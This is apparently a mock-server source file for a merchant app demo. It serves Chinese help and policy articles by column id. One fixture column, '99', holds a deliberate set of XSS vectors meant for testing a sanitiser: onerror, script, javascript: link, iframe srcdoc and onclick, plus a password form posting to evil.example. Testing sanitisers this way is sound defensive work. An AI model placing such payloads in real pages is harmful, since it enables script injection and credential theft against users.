/*
 * Answers requests for one content column from a map of ready HTML articles, keyed by column id as
 * text and held in a state slice. The small builders at the top make the HTML pieces, and
 * article() joins them into an entry when the slice is seeded. The endpoint checks the id, looks
 * the column up, compares the request's HTTP method with the one stored on the entry, and sends
 * the entry without that field.
 */
import { fail, ok } from '../envelope'
import { publicEndpoint } from '../registry'
import { defineSlice } from '../state'
import { DEMO_PICTURES } from '../goods-seed'

export interface MockArticle {
  aid: string
  name: string
  thumb_img: string
  content: string
  introduce: string
  /** How the app asks for this column. */
  method: 'GET' | 'POST'
}

/** A column whose body tries every trick a sanitiser must stop; no page asks for it. */
export const HOSTILE_COLUMN = '99'

/** The demo's help centre: the content item that the app's content page shows (routes/shop.ts). */
export const HELP_CENTRE_LINK = '/pages/StoreManagement/newDetail/newDetail'

const HELP = `<p>更多问题请查看<a href="${HELP_CENTRE_LINK}">帮助中心</a>。</p>`
/**
 * The closing paragraph for the agreement and the privacy policy; it takes the place of HELP there
 * and names the text it belongs to.
 */
const QUESTIONS = (about: string) => `<p>对${about}有疑问，可查看<a href="${HELP_CENTRE_LINK}">帮助中心</a>或致电客服 400-000-0000。</p>`

/**
 * Wraps each paragraph in its own p element without escaping, so the strings passed in must
 * already be valid HTML. `extra` replaces the help line instead of adding to it: leaving it out
 * gives HELP, an empty string gives no closing line, and a caller that wants a picture and the
 * help line passes both joined.
 */
function article(aid: string, name: string, method: 'GET' | 'POST', paragraphs: string[], extra = HELP): MockArticle {
  const body = paragraphs.map((p) => `<p>${p}</p>`).join('')
  return {
    aid,
    name,
    thumb_img: '',
    content: `<h3>${name}</h3>${body}${extra}`,
    introduce: `${name}简介`,
    method,
  }
}

/**
 * Brings its own p element, so it belongs in `extra`; passed as a paragraph it would end up as a p
 * inside a p, which HTML does not allow.
 */
const paper = (name: string, alt: string) => `<p><img src="${DEMO_PICTURES}${name}.png" alt="${alt}" width="240"></p>`

/**
 * The key is the column id a request sends, while `aid` is the article's own id: column '1' holds
 * article '101'. Keys are text, so a lookup with a number would find nothing.
 */
export const columnArticles = defineSlice('columnArticles', (): Map<string, MockArticle> => new Map([
  ['1', article('101', '平台资质', 'GET', [
    '平台已取得相关经营许可。',
    '平台依法公示营业执照、增值电信业务经营许可证等资质，接受社会监督。',
  ], paper('paper-certificate', '平台资质证书') + HELP)],
  ['3', article('103', '提现规则', 'POST', [
    '每日可提现一次，到账时间以银行为准。',
    '提现到微信或支付宝单笔最低1元，1-3个工作日到账；提现到银行卡单笔最低100元，3-5个工作日到账。',
    '提现申请经平台审核后打款；被驳回的申请，金额退回可提现余额。',
  ])],
  ['4', article('104', '待结算金额说明', 'GET', [
    '订单完成后进入待结算，结算后可提现。',
    '当天的订单收入次日（T+1）结算，转入可提现余额，节假日顺延。',
    '订单发生退款时，退款金额从待结算金额中扣除。',
  ])],
  ['5', article('105', '注销须知', 'GET', [
    '注销前请确认账户内无未完成订单。',
    '请先提现全部余额，并处理完售后申请和评价申诉。',
    '提交注销申请后，平台将在7个工作日内审核，审核期间店铺暂停营业。',
  ])],
  ['6', article('106', '注销后放弃的权益', 'GET', [
    '注销后账户余额与历史记录将无法找回。',
    '店铺的商品、评价、优惠券和营销活动将一并下线，已领取的优惠券不再可用。',
  ])],
  ['9', article('109', '用户注册协议', 'GET', [
    '欢迎使用商家端。注册即表示您同意本协议的全部条款。',
    '商家应保证所填写的店铺资料和证照真实有效，遵守食品安全相关法律法规，诚信经营。',
    '对违反本协议的店铺，平台可采取下架商品、暂停营业等措施。',
  ], QUESTIONS('本协议'))],
  ['10', article('110', '隐私政策', 'GET', [
    '我们仅在提供服务所必需的范围内收集您的信息。',
    '我们会收集手机号、店铺资料、经营数据和设备信息，用于登录、订单处理和账户安全。',
    '未经您同意，我们不会向第三方提供您的信息，法律法规另有规定的除外。',
  ], QUESTIONS('本政策'))],
  ['39', article('139', '联系我们', 'POST', [
    '客服电话：400-000-0000',
    '服务时间：每天 09:00-21:00',
    '商务合作请致电客服，说明店铺名称和所在城市。',
  ], '')],
  ['40', article('140', '配送方式说明', 'GET', [
    '自配送：由店铺自行安排人员送餐，配送费和送达时间由店铺负责。',
    '骑手配送：由平台骑手接单取餐，配送费按距离计算，从订单收入中结算。',
    '切换配送方式后，只对之后的新订单生效。',
  ])],
  ['41', article('141', '新客红包说明', 'GET', [
    '新客首单可使用店铺发放的红包。',
    '开启后，第一次在本店下单的顾客可领取红包，下单时自动抵扣。',
    '红包金额由店铺承担，在订单结算时扣除。',
  ])],
  ['42', article('142', '证照信息', 'POST', [
    '营业执照与食品经营许可证公示。',
  ], paper('paper-licence', '营业执照') + paper('paper-certificate', '食品经营许可证'))],
  [HOSTILE_COLUMN, {
    aid: '199',
    name: '测试',
    thumb_img: '',
    content:
      '<p id="safe-text">正文保留</p>' +
      '<img src="x" onerror="window.__hostile=1">' +
      '<script>window.__hostile=2</script>' +
      '<a href="javascript:window.__hostile=3">点我</a>' +
      '<iframe srcdoc="&lt;script&gt;parent.__hostile=5&lt;/script&gt;"></iframe>' +
      '<form action="https://evil.example/"><input name="pwd"></form>' +
      '<div onclick="window.__hostile=4">按钮</div>',
    introduce: '',
    method: 'GET',
  }],
]))

// The article of one content column; each column is asked for with its own method.
publicEndpoint('post641568f1b6f87', { method: 'ANY', required: ['column_id'], nonEmpty: ['column_id'] }, ({ body, hono }) => {
  const id = body.column_id
  // A number such as 1 is refused even though it names a column; only digits sent as text pass.
  // The text must also match a key exactly: '01' passes this test but then finds no column.
  if (typeof id !== 'string' || !/^\d+$/.test(id)) return fail('column_id 须为数字文本')
  const found = columnArticles().get(id)
  if (!found) return fail('栏目不存在')
  if (hono.req.method !== found.method) return fail(`栏目 ${id} 须以 ${found.method} 请求`)
  // The method is only needed for the check above, so it is taken out of a copy and the stored
  // entry keeps it for the next request.
  const { method: _m, ...data } = found
  return ok(data)
})
